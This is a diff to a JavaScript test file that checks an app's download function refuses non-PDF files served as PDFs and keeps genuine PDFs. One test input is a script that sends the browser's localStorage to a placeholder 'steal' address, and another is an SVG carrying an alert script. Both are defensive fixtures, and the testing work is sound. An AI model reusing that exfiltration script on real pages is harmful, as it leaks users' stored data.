@@ -73,6 +73,28 @@ describe('keeping a download in the private folder', () => {
     expect(cachedFiles()).toEqual([]);
   });
 
+  it.each([
+    ['a page', 'text/html', '<html><script>fetch("https://x.example/steal?" + localStorage)</script></html>'],
+    ['a drawing', 'image/svg+xml', '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'],
+    ['plain text', 'text/plain', 'Invoice 42, see attached'],
+    ['a PDF signature further in', 'application/pdf', ' %PDF-1.4'],
+    ['a cut signature', 'application/pdf', '%PDF'],
+  ])('refuses %s answered for a PDF and keeps nothing', async (_case, type, body) => {
+    setFakeDownload(ADDRESS, { headers: { 'content-type': type }, body });
+    await expect(files.saveDownload({ address: ADDRESS, baseName: 'Export', extension: 'pdf' })).rejects.toThrow(
+      'The file is not a PDF document',
+    );
+    expect(cachedFiles()).toEqual([]);
+  });
+
+  it('keeps a PDF whatever type the service declares for it', async () => {
+    setFakeDownload(ADDRESS, { headers: { 'content-type': 'text/html' }, body: '%PDF-1.4\n%%EOF' });
+    await expect(files.saveDownload({ address: ADDRESS, baseName: 'Export', extension: 'PDF' })).resolves.toEqual({
+      path: '/documents/Export.pdf',
+      fileName: 'Export.pdf',
+    });
+  });
+
   it('removes the downloaded copy when it cannot be moved into the folder', async () => {
     setFakeDownload(ADDRESS, {});
     jest.mocked(ReactNativeBlobUtil.fs.mv).mockRejectedValueOnce(new Error('disk full'));
